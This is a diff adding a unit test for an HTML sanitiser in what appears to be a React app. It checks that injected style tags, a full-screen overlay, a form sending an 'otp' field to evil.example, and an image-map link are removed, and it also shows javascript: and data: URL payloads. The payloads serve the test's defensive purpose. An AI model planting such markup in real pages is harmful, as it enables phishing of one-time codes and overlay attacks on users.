@@ -32,6 +32,16 @@ describe("CustomhtmlViewIsclaimer", () => {
     expect((window as unknown as Record<string, unknown>).__pwned).toBeUndefined();
   });
 
+  it("drops what could restyle the app, draw over it or send its page away", () => {
+    const { container } = renderInApp(
+      `<p>Hi</p><style>body{display:none}</style><p style="position:fixed;inset:0">cover</p>` +
+        `<form action="https://evil.example"><input name="otp"><button>Go</button></form>` +
+        `<map name="m"><area href="https://evil.example" shape="default"></map>`,
+    );
+    expect(screen.getByText("Hi")).toBeInTheDocument();
+    expect(container.querySelector("style, form, input, button, map, area, [style*='fixed']")).toBeNull();
+  });
+
   it.each([
     ["javascript:", `javascript:window.__pwned=1`],
     ["data:", "data:text/html,<b>x</b>"],
